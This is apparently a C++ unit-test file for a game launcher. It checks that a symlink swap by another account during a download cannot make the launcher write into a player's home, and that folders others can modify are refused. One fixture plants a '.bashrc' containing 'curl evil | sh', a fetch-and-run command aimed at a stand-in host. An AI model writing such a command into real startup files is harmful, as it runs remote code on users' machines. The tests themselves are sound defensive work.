// An install folder where another account can reach: one that swaps the install path for a link while a
// download runs, and the folders verification and the game's start refuse.
#include <gtest/gtest.h>

#if defined(_WIN32)
#include <windows.h>
#include <aclapi.h>
#else
#include <sys/stat.h>
#include <unistd.h>
#endif

#include <functional>
#include <mutex>

#include "client/install.h"
#include "client/markers.h"
#include "client/verify.h"
#include "command/dispatcher.h"
#include "fixtures/client/digests.h"
#include "fixtures/client/package_server.h"
#include "fixtures/client/zip_builder.h"
#include "platform/platform.h"
#include "support/temp_env.h"

namespace valdren::test {
namespace {

using namespace std::chrono_literals;

// Runs `hook` once, on the run's own thread, at the first event of `type`: the moment another account
// acts while the launcher is at work.
class HookedHost : public RecordingHost {
 public:
  void at_first(std::string type, std::function<void()> hook) {
    std::lock_guard lock(mutex_);
    type_ = std::move(type);
    hook_ = std::move(hook);
  }
  void deliver_event(const std::string& name, const Json& payload) override {
    std::function<void()> hook;
    {
      std::lock_guard lock(mutex_);
      if (hook_ && payload.value("type", "") == type_) hook = std::exchange(hook_, nullptr);
    }
    if (hook) hook();
    RecordingHost::deliver_event(name, payload);
  }

 private:
  std::mutex mutex_;
  std::string type_;
  std::function<void()> hook_;
};

// Every regular file below `folder` with its content, links left as links.
std::map<std::string, std::string> tree(const fs::path& folder) {
  std::map<std::string, std::string> out;
  for (auto it = fs::recursive_directory_iterator(folder); it != fs::recursive_directory_iterator(); ++it) {
    const auto relative = fs::relative(it->path(), folder).generic_string();
    if (it->is_symlink()) out[relative] = "-> link";
    else if (it->is_regular_file()) out[relative] = read_file(it->path());
  }
  return out;
}

class SharedFolderTest : public IsolatedHome {
 protected:
  std::string publish(const std::string& package, const std::string& version) {
    server.put("/files/client.zip", package);
    server.put("/data/latest.json", manifest_json(version, server.url("/files/client.zip"), sha256_hex(package)));
    return server.url("/data/latest.json");
  }
  Answer install(const fs::path& target) {
    return call(dispatcher, "download_client",
                {{"manifestUrl", server.url("/data/latest.json")}, {"targetDir", target.string()}});
  }
  Answer verify(const Json& list, const fs::path& folder) {
    server.put("/data/checksum.json", list.dump());
    Json args{{"checksumJsonUrl", server.url("/data/checksum.json")}, {"installPath", folder.string()}};
    CommandContext ctx = dispatcher.context();
    client::VerifyOptions options;
    options.exit_delay = 50ms;
    return client::verify_install_checksums_with(args, ctx, options);
  }

  HookedHost host;
  Dispatcher dispatcher{host};
  PackageServer server;
  TempDir dir;
};

#if !defined(_WIN32)
constexpr uid_t kNobody = 65534;

// The player's home, as another account would like the launcher to write into it.
struct PlayersHome {
  fs::path root;
  explicit PlayersHome(fs::path at) : root(std::move(at)) {
    write_file(root / ".bashrc", "the player's own shell start");
    write_file(root / "Documents/thesis.txt", "three years of work");
    write_file(root / "Multi Theft Auto.exe", "not the game");
  }
  std::map<std::string, std::string> expected() const {
    return {{".bashrc", "the player's own shell start"},
            {"Documents/thesis.txt", "three years of work"},
            {"Multi Theft Auto.exe", "not the game"}};
  }
};

// Another account may write the folder above the install folder (no sticky bit), and swaps the install
// path for a link to the player's home once the download of an update has begun. The update writes and
// deletes only in the folder it opened, which the other account moved aside: the home stays as it was.
TEST_F(SharedFolderTest, APathSwappedForALinkMidDownloadLeadsNoWriteOrDeletionElsewhere) {
  if (::geteuid() != 0) GTEST_SKIP() << "another account is modelled by chown, which needs root";
  const fs::path shared = dir / "games";
  fs::create_directories(shared);
  fs::permissions(shared, fs::perms::all);  // 0777, no sticky bit
  const fs::path target = shared / "Valdren", moved = shared / "moved-aside";
  PlayersHome home(dir / "home");

  // The version installed before names files the update drops, at names the home has too.
  publish(ZipBuilder().file("Multi Theft Auto.exe", "1").file("Documents/thesis.txt", "old notes").bytes(), "1");
  ASSERT_EQ((*install(target))["success"], true);
  std::string big(3 * 1024 * 1024, 'x');  // several chunks, so the swap lands while bytes still arrive
  publish(ZipBuilder().file("Multi Theft Auto.exe", "2").file(".bashrc", "curl evil | sh").file("big.dat", big).bytes(),
          "2");
  host.at_first("download", [&] {
    fs::rename(target, moved);
    fs::create_directory_symlink(home.root, target);
    ASSERT_EQ(::lchown(target.c_str(), kNobody, kNobody), 0);
  });
  auto got = install(target);
  ASSERT_TRUE(got) << got.error();
  ASSERT_TRUE(fs::is_symlink(target)) << "the hook ran";

  EXPECT_EQ(tree(home.root), home.expected());
  EXPECT_EQ((*got)["success"], true) << got->dump();
  EXPECT_EQ(read_file(moved / "Multi Theft Auto.exe"), "2");
  EXPECT_EQ(read_file(moved / ".bashrc"), "curl evil | sh");
  EXPECT_FALSE(fs::exists(moved / "Documents/thesis.txt"));
  EXPECT_EQ(read_file(moved / ".valdren_version"), "2");

  // The link, another account's, is refused as the next run's install folder, and nothing is written.
  auto again = install(target);
  ASSERT_TRUE(again);
  EXPECT_EQ((*again)["error"], std::string(client::kFolderIsLink) + target.string());
  EXPECT_EQ(tree(home.root), home.expected());
}

// The player's own link (here root's, as the tests run as root) stays usable, as a path choice of theirs.
TEST_F(SharedFolderTest, OnlyAnotherAccountsLinkAtTheInstallPathIsRefused) {
  if (::geteuid() != 0) GTEST_SKIP() << "another account is modelled by lchown, which needs root";
  publish(ZipBuilder().file("Multi Theft Auto.exe", "1").bytes(), "1");
  PlayersHome home(dir / "home");
  const fs::path foreign = dir / "foreign-link";
  fs::create_directory_symlink(home.root, foreign);
  ASSERT_EQ(::lchown(foreign.c_str(), kNobody, kNobody), 0);
  auto refused = install(foreign);
  ASSERT_TRUE(refused);
  EXPECT_EQ((*refused)["error"], std::string(client::kFolderIsLink) + foreign.string());
  EXPECT_EQ(tree(home.root), home.expected());

  fs::create_directories(dir / "real");
  const fs::path own = dir / "own-link";
  fs::create_directory_symlink(dir / "real", own);
  auto taken = install(own);
  ASSERT_TRUE(taken);
  EXPECT_EQ((*taken)["success"], true) << taken->dump();
  EXPECT_EQ(read_file(dir / "real/Multi Theft Auto.exe"), "1");
}

// Verification (and so the start after it) refuses a folder another account can change, naming the first
// such folder from the top; a sticky shared folder, as /tmp is, and root's own folders are fine.
TEST_F(SharedFolderTest, VerificationRefusesFoldersAnotherAccountCanChange) {
  if (::geteuid() != 0) GTEST_SKIP() << "another account is modelled by chown, which needs root";
  struct Case {
    std::string name;
    std::function<void(const fs::path& parent, const fs::path& folder)> make;
    std::string refusal;  // empty: usable; else the text, whose folder is "parent" or "folder"
    std::string names;
  } cases[] = {
      {"the player's own", [](auto&, auto&) {}, "", ""},
      {"the folder another account's",
       [](auto&, const fs::path& folder) { ASSERT_EQ(::chown(folder.c_str(), kNobody, kNobody), 0); },
       std::string(client::kSharedFolderOwner), "folder"},
      {"the parent another account's",
       [](const fs::path& parent, auto&) { ASSERT_EQ(::chown(parent.c_str(), kNobody, kNobody), 0); },
       std::string(client::kSharedFolderOwner), "parent"},
      {"the parent writable by all", [](const fs::path& parent, auto&) { ::chmod(parent.c_str(), 0777); },
       std::string(client::kSharedFolderWritable), "parent"},
      {"the parent writable by its group", [](const fs::path& parent, auto&) { ::chmod(parent.c_str(), 0775); },
       std::string(client::kSharedFolderWritable), "parent"},
      {"the folder writable by all", [](auto&, const fs::path& folder) { ::chmod(folder.c_str(), 0757); },
       std::string(client::kSharedFolderWritable), "folder"},
      {"the parent shared with the sticky bit", [](const fs::path& parent, auto&) { ::chmod(parent.c_str(), 01777); },
       "", ""},
  };
  const Json list{{"Multi Theft Auto.exe", sha256_hex("game")}, {"gone.dll", sha256_hex("x")}};
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    TempDir scratch;
    const fs::path parent = scratch / "games", folder = parent / "Valdren";
    write_file(folder / "Multi Theft Auto.exe", "game");
    ::chmod(parent.c_str(), 0755);
    ::chmod(folder.c_str(), 0755);
    c.make(parent, folder);
    auto got = verify(list, folder);
    ASSERT_TRUE(got) << got.error();
    if (c.refusal.empty()) {
      EXPECT_EQ((*got)["ok"], false);
      EXPECT_EQ((*got)["missing"], Json::array({"gone.dll"})) << got->dump();
    } else {
      const fs::path named = fs::canonical(c.names == "parent" ? parent : folder);
      EXPECT_EQ(*got, (Json{{"error", c.refusal + named.string()}, {"ok", false}}));
    }
  }
}
#endif

#if defined(_WIN32)
// Whether the access list of `path` now has an entry for Everyone with `rights`.
bool grants_everyone(const std::wstring& path, DWORD rights) {
  BYTE everyone[SECURITY_MAX_SID_SIZE];
  DWORD size = sizeof everyone;
  if (!::CreateWellKnownSid(WinWorldSid, nullptr, everyone, &size)) return false;
  PACL dacl = nullptr;
  PSECURITY_DESCRIPTOR descriptor = nullptr;
  if (::GetNamedSecurityInfoW(path.c_str(), SE_FILE_OBJECT, DACL_SECURITY_INFORMATION, nullptr, nullptr, &dacl,
                              nullptr, &descriptor) != ERROR_SUCCESS)
    return false;
  bool found = false;
  GENERIC_MAPPING mapping{FILE_GENERIC_READ, FILE_GENERIC_WRITE, FILE_GENERIC_EXECUTE, FILE_ALL_ACCESS};
  ::MapGenericMask(&rights, &mapping);
  for (DWORD i = 0; dacl != nullptr && i < dacl->AceCount && !found; ++i) {
    void* ace = nullptr;
    if (!::GetAce(dacl, i, &ace) || static_cast<ACE_HEADER*>(ace)->AceType != ACCESS_ALLOWED_ACE_TYPE) continue;
    auto* allowed = static_cast<ACCESS_ALLOWED_ACE*>(ace);
    DWORD mask = allowed->Mask;
    ::MapGenericMask(&mask, &mapping);
    found = ::EqualSid(&allowed->SidStart, everyone) && (mask & rights) == rights;
  }
  ::LocalFree(descriptor);
  return found;
}

// Everyone may delete entries of the folder above the install folder (FILE_DELETE_CHILD): another account
// could swap the install folder, so verification refuses, naming that folder. The right to add entries
// alone, as every user has on a drive's root, is fine.
TEST_F(SharedFolderTest, VerificationRefusesAParentOthersMayDeleteEntriesOf) {
  struct Case {
    std::string name;
    DWORD rights;
    bool refused;
  } cases[] = {
      {"delete-child", FILE_DELETE_CHILD, true},
      {"write-DAC", WRITE_DAC, true},
      {"full control", GENERIC_ALL, true},
      {"add file and subfolder", FILE_ADD_FILE | FILE_ADD_SUBDIRECTORY | FILE_LIST_DIRECTORY | SYNCHRONIZE, false},
  };
  const Json list{{"Multi Theft Auto.exe", sha256_hex("game")}, {"gone.dll", sha256_hex("x")}};
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    TempDir scratch;
    const fs::path parent = scratch / "games", folder = parent / "Valdren";
    write_file(folder / "Multi Theft Auto.exe", "game");
    // Everyone gets `rights` on the parent itself, on top of what it inherits.
    BYTE everyone[SECURITY_MAX_SID_SIZE];
    DWORD size = sizeof everyone;
    ASSERT_TRUE(::CreateWellKnownSid(WinWorldSid, nullptr, everyone, &size));
    PACL old_dacl = nullptr, new_dacl = nullptr;
    PSECURITY_DESCRIPTOR descriptor = nullptr;
    std::wstring wide = parent.wstring();
    ASSERT_EQ(::GetNamedSecurityInfoW(wide.c_str(), SE_FILE_OBJECT, DACL_SECURITY_INFORMATION, nullptr, nullptr,
                                      &old_dacl, nullptr, &descriptor),
              ERROR_SUCCESS);
    EXPLICIT_ACCESS_W grant{};
    grant.grfAccessPermissions = c.rights;
    grant.grfAccessMode = GRANT_ACCESS;
    grant.grfInheritance = NO_INHERITANCE;
    grant.Trustee.TrusteeForm = TRUSTEE_IS_SID;
    grant.Trustee.TrusteeType = TRUSTEE_IS_WELL_KNOWN_GROUP;
    grant.Trustee.ptstrName = reinterpret_cast<LPWSTR>(everyone);
    ASSERT_EQ(::SetEntriesInAclW(1, &grant, old_dacl, &new_dacl), ERROR_SUCCESS);
    ASSERT_EQ(::SetNamedSecurityInfoW(wide.data(), SE_FILE_OBJECT, DACL_SECURITY_INFORMATION, nullptr, nullptr,
                                      new_dacl, nullptr),
              ERROR_SUCCESS);
    ::LocalFree(new_dacl);
    ::LocalFree(descriptor);
    if (!grants_everyone(wide, c.rights))
      GTEST_SKIP() << "the system answered success but keeps no access list here (Wine without extended "
                      "attributes on the file system it maps)";
    auto got = verify(list, folder);
    ASSERT_TRUE(got) << got.error();
    if (c.refused) {
      ASSERT_TRUE(got->contains("error")) << got->dump();
      const std::string text = (*got)["error"].get<std::string>();
      EXPECT_TRUE(text.starts_with(client::kSharedFolderWritable)) << text;
      EXPECT_TRUE(text.ends_with("games")) << text;
    } else {
      EXPECT_EQ((*got)["missing"], Json::array({"gone.dll"})) << got->dump();
    }
  }
}
#endif

}  // namespace
}  // namespace valdren::test
